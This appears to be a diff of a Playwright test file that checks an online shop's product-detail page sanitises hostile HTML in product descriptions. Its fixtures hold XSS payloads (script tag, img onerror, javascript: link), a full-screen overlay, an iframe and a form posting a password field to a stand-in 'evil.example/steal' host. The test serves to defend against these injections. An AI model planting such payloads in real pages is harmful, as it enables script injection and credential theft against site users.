@@ -42,14 +42,45 @@ test.describe('goods detail', () => {
       const response = await route.fetch()
       const body = (await response.json()) as { data: { productInfo: { content: string } } }
       body.data.productInfo.content =
-        '<p id="safe">好面料</p><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script>'
+        '<p>好面料</p><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script>'
       await route.fulfill({ response, json: body })
     })
     await openApp(page, `${DETAIL}?id=2`)
     const html = topPage(page).locator('.gd-desc__html')
-    await expect(html.locator('#safe')).toHaveText('好面料')
+    await expect(html.locator('p', { hasText: '好面料' })).toBeVisible()
     await expect(html.locator('script')).toHaveCount(0)
     await expect(html.locator('img')).not.toHaveAttribute('onerror', /.*/)
     expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined()
+  })
+
+  test('draws nothing active of a hostile description', async ({ page }) => {
+    await page.route('**/api/front/product/detail/2*', async (route) => {
+      const response = await route.fetch()
+      const body = (await response.json()) as { data: { productInfo: { content: string } } }
+      body.data.productInfo.content = [
+        '<p>好面料</p>',
+        '<div style="position:fixed;inset:0;background:red;z-index:9999">盖住</div>',
+        '<form action="https://evil.example/steal"><input name="pwd" value="1"></form>',
+        '<iframe src="https://evil.example/"></iframe>',
+        '<img src="x" onerror="window.__hit=1">',
+        '<a href="javascript:window.__hit=2">点我</a>',
+        '<a href="https://example.com/size">尺码表</a>',
+      ].join('')
+      await route.fulfill({ response, json: body })
+    })
+    await openApp(page, `${DETAIL}?id=2`)
+    const html = topPage(page).locator('.gd-desc__html')
+    await expect(html).toContainText('好面料')
+    await expect(html.locator('form, input, iframe, script, [style], [onerror]')).toHaveCount(0)
+    // The cover's text stays, as plain text in the flow.
+    const cover = html.locator('div', { hasText: '盖住' }).last()
+    expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
+    const bad = html.locator('a', { hasText: '点我' })
+    await expect(bad).not.toHaveAttribute('href', /.+/)
+    await expect(html.locator('a', { hasText: '尺码表' })).toHaveAttribute('href', 'https://example.com/size')
+    await bad.dispatchEvent('click')
+    await page.waitForTimeout(300)
+    expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined()
+    await expect(topPage(page)).toHaveAttribute('data-route', DETAIL)
   })
 })
